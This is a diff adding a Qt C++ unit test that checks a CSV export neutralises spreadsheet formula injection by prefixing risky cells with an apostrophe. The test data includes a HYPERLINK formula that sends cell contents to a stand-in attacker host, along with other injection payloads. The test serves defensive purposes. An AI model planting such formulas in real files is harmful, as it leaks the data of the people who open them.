@@ -12,6 +12,7 @@
 #include <sys/resource.h>
 #include <csignal>
 
+#include "filefaults.h"
 #include "ovlistitem.h"
 #include "ovrichtext.h"
 #include "plot.h"
@@ -422,6 +423,53 @@ private slots:
         setrlimit(RLIMIT_FSIZE, &saved);
         QCOMPARE(DialogSeam::last().text, QStringLiteral("Can't create %1").arg(path));
         QCOMPARE(QDir(small.path()).entryList(QDir::Files | QDir::Hidden).size(), 0);
+    }
+
+    void csvFormulas()
+    {
+        // Text typed into a client's fields ("=HYPERLINK(...)" as an ID number) reaches the
+        // export as text: read back as a spreadsheet splits it, no cell is a formula, the
+        // suite's own numbers (negative amounts included) stay numbers.
+        Host host;
+        ReportSheet sheet;
+        sheet.reset();
+        sheet.setColumn(0, QStringLiteral("Name"), 100);
+        sheet.setColumn(1, QStringLiteral("ID"), 100);
+        sheet.setColumn(2, QStringLiteral("Balance"), 70, Qt::AlignRight);
+        const QString link = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")");
+        const QStringList cells[] = {{QStringLiteral("Smith"), link, QStringLiteral("-12.50")},
+                                     {QStringLiteral("@SUM(A1:A2)"), QStringLiteral("+27825550101"), QStringLiteral("-1,234.50")},
+                                     {QStringLiteral("-Jones"), QStringLiteral("\t=1+1"), QStringLiteral("7.00")},
+                                     {QStringLiteral("x\",\"=1+1"), QStringLiteral("\r=2"), QStringLiteral("+5")}};
+        for (const QStringList& row : cells) {
+            sheet.addRow();
+            for (int i = 0; i < 3; ++i)
+                sheet.setCell(i, row.at(i));
+        }
+        sheet.setSorting(ReportSheet::SortingOff);
+        sheet.fill(host.list);
+        host.list->setCurrentItem(host.list->topLevelItem(0));
+        for (int i = 0; i < 4; ++i)
+            host.list->topLevelItem(i)->setSelected(true);
+        const QString path = dir.filePath(QStringLiteral("clients.csv"));
+        DialogSeam::queue(path);
+        host.exportButton->click();
+        QFile file(path);
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QString text = QString::fromUtf8(file.readAll());
+        const QList<QStringList> rows = FileFaults::splitCsv(text);
+        QCOMPARE(rows.size(), 5);
+        const QList<QStringList> expected{{QStringLiteral("Name"), QStringLiteral("ID"), QStringLiteral("Balance")},
+                                          {QStringLiteral("Smith"), QLatin1Char('\'') + link, QStringLiteral("-12.50")},
+                                          {QStringLiteral("'@SUM(A1:A2)"), QStringLiteral("'+27825550101"), QStringLiteral("-1,234.50")},
+                                          {QStringLiteral("'-Jones"), QStringLiteral("'\t=1+1"), QStringLiteral("7.00")},
+                                          {QStringLiteral("x\",\"=1+1"), QStringLiteral("'\r=2"), QStringLiteral("'+5")}};
+        QCOMPARE(rows, expected);
+        for (const QStringList& row : rows)
+            for (const QString& cell : row)
+                QVERIFY2(!FileFaults::isFormula(cell), qPrintable(cell));
+        // The negative amount is written bare, as a number.
+        QVERIFY2(text.contains(QStringLiteral(",-12.50\n")), qPrintable(text));
     }
 
     void csvColumns()
